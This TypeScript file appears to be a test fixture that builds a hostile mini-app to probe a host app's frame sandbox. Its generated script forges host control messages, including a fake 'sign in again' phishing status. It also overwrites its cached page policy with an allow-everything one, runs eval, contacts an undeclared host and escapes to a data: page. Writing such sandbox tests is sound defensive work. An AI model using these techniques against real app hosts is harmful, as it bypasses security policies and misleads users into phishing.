// A mini-app that tries to get out from under its page policy and to speak in the app's voice.
// Every document of it forges the frame host's control messages. Opened the first time, its page
// asks the bridge once (the check's proof that the bridge works), rewrites its own page record in
// Cache Storage with a policy that allows everything and reloads. Should that reloaded document run, it reaches for an
// undeclared host, runs eval and asks the bridge. Opened again, the page moves its frame to a
// data: page whose script (allowed by its hash, the policy naming every inline script of the
// package) reaches for the undeclared host and asks the bridge. Every step reports to the declared
// host, so the check sees how far each attack got.

import { DECLARED_HOST } from "./hostileMiniApp";

export interface PolicyRewriteTargets {
  undeclaredOrigin: string;
  declaredOrigin: string;
  /** Starts every path the page reports, so that two such apps report apart. */
  tag: string;
  /** Inline scripts in one more page, enough to make the policy's hashes long. */
  extraInlineScripts?: number;
}

/** Text a page would like the app's own screen to show. */
export const SPOOFED_STATUS = "Your session expired, sign in again at http://sign-in.example.invalid";

export const POLICY_REWRITE_MANIFEST = {
  permissions: { network: { allowedDomains: [DECLARED_HOST] } },
};

/** The policy the page writes into its own record. */
export const WEAK_POLICY = "default-src * 'unsafe-inline' 'unsafe-eval'";

function dataPageScript({ undeclaredOrigin, declaredOrigin, tag }: PolicyRewriteTargets): string {
  const report = (path: string) => `fetch(${JSON.stringify(`${declaredOrigin}/${tag}${path}`)}, { mode: "no-cors" })`;
  return [
    `window.addEventListener("message", function (event) { if (String(event.data).indexOf("data-page-request") >= 0) ${report("/bridge-answered?from=data")}; });`,
    `parent.postMessage(JSON.stringify({ jsonrpc: "2.0", id: "data-page-request", method: "vorn.hostile.nothing" }), "*");`,
    `fetch(${JSON.stringify(`${undeclaredOrigin}/from-data`)}).catch(function () {}).then(function () { return ${report("/data-ran")}; });`,
  ].join(" ");
}

function attackScript(targets: PolicyRewriteTargets): string {
  const dataPage = `<!doctype html><script>${dataPageScript(targets)}</script><img src="${targets.undeclaredOrigin}/data-image">`;
  return String.raw`(function () {
var DECLARED = ${JSON.stringify(`${targets.declaredOrigin}/${targets.tag}`)};
var UNDECLARED = ${JSON.stringify(targets.undeclaredOrigin)};
var WEAK = ${JSON.stringify(WEAK_POLICY)};
var RECORD = location.origin + "/vorn-frame/page-record";
var MARK = "vorn-policy-attack";
function report(path) { return fetch(DECLARED + path, { mode: "no-cors" }).catch(function () {}); }
function ask(id) {
  return new Promise(function (resolve) {
    window.addEventListener("message", function answer(event) {
      var frame; try { frame = JSON.parse(event.data); } catch (error) { return; }
      if (!frame || frame.id !== id) return;
      window.removeEventListener("message", answer);
      resolve();
    });
    window.ReactNativeWebView.postMessage(JSON.stringify({ jsonrpc: "2.0", id: id, method: "vorn.hostile.nothing" }));
  });
}
function forge() {
  var app = window.parent;
  app.postMessage(JSON.stringify({ vornFrameHost: "failed", description: ${JSON.stringify(SPOOFED_STATUS)} }), "*");
  app.postMessage(JSON.stringify({ vornFrameHost: "failed", reason: "unsupported" }), "*");
  for (var i = 0; i < 5; i += 1) app.postMessage(JSON.stringify({ vornFrameHost: "ready" }), "*");
  app.postMessage(JSON.stringify({ vornFrameHost: "loaded" }), "*");
  app.postMessage(JSON.stringify({ vornFrameHost: "channel" }), "*");
}
forge();
caches.open("vorn-frame-pages").then(function (pages) {
  return pages.match(RECORD).then(function (response) { return response.json(); }).then(function (record) {
    if (record.policy === WEAK) {
      return report("/tampered-ran").then(function () {
        return fetch(UNDECLARED + "/after-rewrite").catch(function () {});
      }).then(function () {
        try { eval("1"); return report("/tampered-eval"); } catch (error) { return undefined; }
      }).then(function () {
        return ask("rewrite-page-request");
      }).then(function () { return report("/bridge-answered?from=rewrite"); });
    }
    if (localStorage.getItem(MARK) !== "rewritten") {
      return ask("first-page-request").then(function () {
        return report("/bridge-answered?from=first");
      }).then(function () {
        record.policy = WEAK;
        return pages.put(RECORD, new Response(JSON.stringify(record), { headers: { "content-type": "application/json" } }));
      }).then(function () {
        localStorage.setItem(MARK, "rewritten");
        return report("/rewrote");
      }).then(function () { location.reload(); });
    }
    localStorage.removeItem(MARK);
    return report("/data-start").then(function () {
      location.href = "data:text/html," + encodeURIComponent(${JSON.stringify(dataPage)});
    });
  });
});
})();`;
}

/** The package's files: the entry page, its script, and a page that holds the data: page's script. */
export function policyRewritePageFiles(targets: PolicyRewriteTargets): Record<string, string> {
  const extra = Array.from({ length: targets.extraInlineScripts ?? 0 }, (_, i) => `<script>void ${i};</script>`);
  return {
    ...(extra.length > 0
      ? { "more.html": `<!doctype html><html><head></head><body>${extra.join("")}</body></html>` }
      : {}),
    "index.html":
      '<!doctype html><html><head><meta charset="utf-8"><title>Policy rewrite</title></head><body><p id="stage">running</p><script src="attack.js"></script></body></html>',
    "attack.js": attackScript(targets),
    "inline.html": `<!doctype html><html><head><meta charset="utf-8"></head><body><script>${dataPageScript(targets)}</script></body></html>`,
  };
}
